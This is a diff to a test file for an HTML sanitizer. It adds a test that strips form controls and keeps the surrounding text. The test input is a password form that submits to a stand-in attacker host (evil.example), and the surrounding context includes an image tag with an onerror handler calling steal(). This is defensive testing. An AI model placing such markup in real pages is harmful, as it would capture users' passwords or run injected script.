@@ -42,6 +42,14 @@ describe('sanitizeHtml', () => {
     expect(out).toContain('<a href="https://example.com/">外链</a>')
   })
 
+  it('drops form controls, keeping the text around them', () => {
+    const out = sanitizeHtml(
+      '<p>请填写</p><form action="https://evil.example/"><input name="pwd" type="password"><select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example/">提交</button></form>',
+    )
+    expect(out).not.toMatch(/<(form|input|select|option|textarea|button)\b|formaction/i)
+    expect(out).toContain('<p>请填写</p>')
+  })
+
   it('keeps the picture style first through sanitising', () => {
     expect(sanitizeHtml(styleImages('<IMG SRC="a.png" onerror="steal()">'))).toBe(
       `<img style="${IMAGE_STYLE}" src="a.png">`,
